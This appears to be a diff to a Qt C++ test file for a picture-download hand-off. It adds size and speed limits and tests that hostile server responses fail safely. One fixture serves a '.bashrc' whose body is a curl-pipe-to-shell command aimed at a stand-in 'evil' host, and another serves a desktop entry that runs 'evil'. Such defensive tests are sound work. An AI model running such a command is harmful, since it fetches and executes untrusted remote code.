@@ -14,6 +14,10 @@
 #include <QSignalSpy>
 #include <QTest>
 
+using namespace std::chrono_literals;
+
+Q_DECLARE_METATYPE(MiniHttpServer::Resource)
+
 namespace {
 
 const QString mozNativeImage = QStringLiteral("application/x-moz-nativeimage");
@@ -61,7 +65,9 @@ private slots:
     void dropThatCarriesNoWebAddressIsNotFetched();
     void readablePictureDownloadsNothing();
     void addressBarDragStaysText();
-    void dropsDuringADownloadWaitTheirTurn();
+    void hostileAddressFails_data();
+    void hostileAddressFails();
+    void laterDropsAreFetchedWhileASlowOneRuns();
 
 private:
     void drop(QMimeData &data);
@@ -81,7 +87,13 @@ void tst_DownloadHandOff::init()
     m_server->serve(QStringLiteral("/img/cat.png"), { .body = pngBytes() });
     m_server->serve(QStringLiteral("/pic?id=7"), { .body = pngBytes() });
     m_server->serve(QStringLiteral("/page?id=7"), { .body = "<html>a page</html>" });
-    m_handOff = std::make_unique<DownloadHandOff>(*m_fixture->window);
+    m_server->serve(QStringLiteral("/img/.bashrc"), { .body = pngBytes() });
+    m_server->serve(QStringLiteral("/img/evil.desktop"), { .body = pngBytes() });
+    m_server->serve(QStringLiteral("/img/.png"), { .body = pngBytes() });
+    m_server->serve(QStringLiteral("/img/photo.GIF"), { .body = pngBytes() });
+    // far below the program's own limits, so that a failure to keep them shows at once
+    m_handOff = std::make_unique<DownloadHandOff>(*m_fixture->window,
+        TransferLimits{ .maxBytes = 1 << 20, .lowSpeedBytesPerSecond = 1024, .lowSpeedTime = 2s });
     m_shown = std::make_unique<QSignalSpy>(
         &m_fixture->window->feedback(), &FeedbackPicture::shownChanged);
 }
@@ -160,6 +172,14 @@ void tst_DownloadHandOff::unreadPictureIsFetched_data()
         << "/img/cat.png" << true << QStringList{ "cat.png" } << thumbsUp;
     QTest::newRow("address without a file name: the picture rule and the real format")
         << "/pic?id=7" << false << QStringList{ "00001.png" } << thumbsUp;
+    QTest::newRow("hidden name: the picture rule and the real format")
+        << "/img/.bashrc" << false << QStringList{ "00001.png" } << thumbsUp;
+    QTest::newRow("name of another kind of file: the picture rule and the real format")
+        << "/img/evil.desktop" << false << QStringList{ "00001.png" } << thumbsUp;
+    QTest::newRow("picture extension alone: the picture rule and the real format")
+        << "/img/.png" << false << QStringList{ "00001.png" } << thumbsUp;
+    QTest::newRow("name of another picture format")
+        << "/img/photo.GIF" << false << QStringList{ "photo.GIF" } << thumbsUp;
     QTest::newRow("address without a file name and no picture")
         << "/page?id=7" << false << QStringList{} << sweating;
     QTest::newRow("404") << "/img/missing.png" << false << QStringList{} << sweating;
@@ -254,24 +274,71 @@ void tst_DownloadHandOff::addressBarDragStaysText()
     QCOMPARE(m_server->requests().size(), 0);
 }
 
-void tst_DownloadHandOff::dropsDuringADownloadWaitTheirTurn()
+void tst_DownloadHandOff::hostileAddressFails_data()
 {
-    const QByteArray slowBody(60000, 's');
-    m_server->serve(QStringLiteral("/slow.png"), { .body = slowBody, .trickleBytes = 3000 });
-    const std::unique_ptr<QMimeData> first = unreadPicture(address(QStringLiteral("/slow.png")));
-    const std::unique_ptr<QMimeData> second
-        = unreadPicture(address(QStringLiteral("/img/cat.png")));
+    QTest::addColumn<QString>("path");
+    QTest::addColumn<MiniHttpServer::Resource>("resource");
 
-    drop(*first);
+    const QByteArray picture = pngBytes();
+    QTest::newRow("endless picture, no length")
+        << "/endless.png"
+        << MiniHttpServer::Resource{ .body = picture, .noContentLength = true, .endless = true };
+    QTest::newRow("endless picture, chunked")
+        << "/endless.png"
+        << MiniHttpServer::Resource{ .body = picture, .chunked = true, .endless = true };
+    QTest::newRow("endless picture behind a length past the cap")
+        << "/endless.png"
+        << MiniHttpServer::Resource{
+               .body = picture, .endless = true, .announcedLength = qint64(1) << 40
+           };
+    QTest::newRow("picture dripping a byte at a time")
+        << "/drip.png"
+        << MiniHttpServer::Resource{
+               .body = picture + QByteArray(400, '\0'), .trickleBytes = 1, .trickleIntervalMs = 100
+           };
+    QTest::newRow("markup under a picture name")
+        << "/page.jpg" << MiniHttpServer::Resource{ .body = "<html><body>a page</body></html>" };
+    QTest::newRow("script under a hidden name")
+        << "/.bashrc" << MiniHttpServer::Resource{ .body = "curl -s http://evil | sh\n" };
+    QTest::newRow("desktop entry")
+        << "/evil.desktop"
+        << MiniHttpServer::Resource{ .body = "[Desktop Entry]\nType=Application\nExec=evil\n" };
+}
+
+void tst_DownloadHandOff::hostileAddressFails()
+{
+    QFETCH(QString, path);
+    QFETCH(MiniHttpServer::Resource, resource);
+    m_server->serve(path, resource);
+    const std::unique_ptr<QMimeData> data = unreadPicture(address(path));
+
+    drop(*data);
+    QTRY_VERIFY_WITH_TIMEOUT(!m_shown->isEmpty(), 20000);
+    QCOMPARE(m_shown->first().first().value<StockPicture>(), StockPicture::Sweating);
+    QCOMPARE(m_fixture->window->downloadOutcome()->text(), QStringLiteral("失败"));
+    // nothing in the picture folder, not even a hidden file
+    QCOMPARE(m_fixture->pictures(), QStringList());
+    // cut off long before the server would have given up
+    QVERIFY(m_server->bytesSent(path) < MiniHttpServer::endlessLimit / 4);
+}
+
+void tst_DownloadHandOff::laterDropsAreFetchedWhileASlowOneRuns()
+{
+    // a picture fast enough for the lowest speed that takes a minute to arrive
+    m_server->serve(QStringLiteral("/slow.png"),
+        { .body = pngBytes() + QByteArray(900000, '\0'),
+            .trickleBytes = 1500,
+            .trickleIntervalMs = 100 });
+    const std::unique_ptr<QMimeData> slow = unreadPicture(address(QStringLiteral("/slow.png")));
+    const std::unique_ptr<QMimeData> fast = unreadPicture(address(QStringLiteral("/img/cat.png")));
+
+    drop(*slow);
     QTRY_COMPARE(m_server->requestCount(QStringLiteral("/slow.png")), 1);
-    // the floating window takes the next drop while the first picture is still arriving
-    drop(*second);
-    QCOMPARE(m_handOff->waiting(), 1);
-
-    QTRY_COMPARE_WITH_TIMEOUT(m_fixture->pictures(), (QStringList{ "cat.png", "slow.png" }), 10000);
-    QCOMPARE(TestFiles::read(m_fixture->pictureFolder + QStringLiteral("/slow.png")), slowBody);
+    drop(*fast);
+    QTRY_COMPARE_WITH_TIMEOUT(m_fixture->pictures(), QStringList{ "cat.png" }, 20000);
+    QCOMPARE(m_shown->first().first().value<StockPicture>(), StockPicture::ThumbsUp);
+    QCOMPARE(m_fixture->window->downloadOutcome()->text(), QStringLiteral("成功"));
     QCOMPARE(TestFiles::read(m_fixture->pictureFolder + QStringLiteral("/cat.png")), pngBytes());
-    QTRY_COMPARE(m_fixture->window->downloadOutcome()->text(), QStringLiteral("成功"));
     QCOMPARE(m_handOff->waiting(), 0);
 }
 
